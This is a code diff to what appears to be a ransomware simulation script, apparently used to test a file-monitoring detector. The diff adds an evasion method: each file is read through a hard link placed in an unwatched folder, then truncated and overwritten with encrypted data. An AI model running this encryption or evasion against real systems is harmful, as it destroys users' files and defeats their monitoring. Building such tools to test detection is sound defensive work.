@@ -32,6 +32,8 @@ from cryptography.hazmat.primitives.ciphers import Cipher, algorithms, modes
 MODES = ("inplace", "copy-delete", "rename", "random-ext", "head4k", "intermittent",
          "keep-header", "truncate")
 HEAD = 4096
+# Beside the first folder attacked: not watched.
+OUTSIDE = None
 BLOCK = 65536
 KEEP = 512
 
@@ -78,10 +80,17 @@ def encrypt_in_place(path, mode):
             f.write(enc.update(data))
 
 
-def encrypt_truncating(path):
-    """Reads the file, then writes it over through an open with O_TRUNC."""
-    with open(path, "rb") as f:
-        data = f.read()
+def encrypt_truncating(path, outside):
+    """Writes the file over through an open with O_TRUNC, its content read
+    through a hard link in `outside` (a folder no one watches): no read of it
+    is seen in the watched folder before the truncation."""
+    link = os.path.join(outside, "attacker-link-%d" % os.getpid())
+    os.link(path, link)
+    try:
+        with open(link, "rb") as f:
+            data = f.read()
+    finally:
+        os.unlink(link)
     fd = os.open(path, os.O_WRONLY | os.O_TRUNC)
     try:
         os.write(fd, encryptor().update(data))
@@ -111,7 +120,7 @@ def attack_one(path, mode, ext):
         encrypt_in_place(target, "inplace")
         return target
     if mode == "truncate":
-        encrypt_truncating(path)
+        encrypt_truncating(path, OUTSIDE)
         return path
     encrypt_in_place(path, mode)
     return path
@@ -159,6 +168,8 @@ def main():
     if not ext.startswith("."):
         ext = "." + ext
 
+    global OUTSIDE
+    OUTSIDE = os.path.dirname(os.path.abspath(args.folders[0]))
     say("pid %d" % os.getpid())
     paths = victims(args.folders)
     if args.limit > 0:
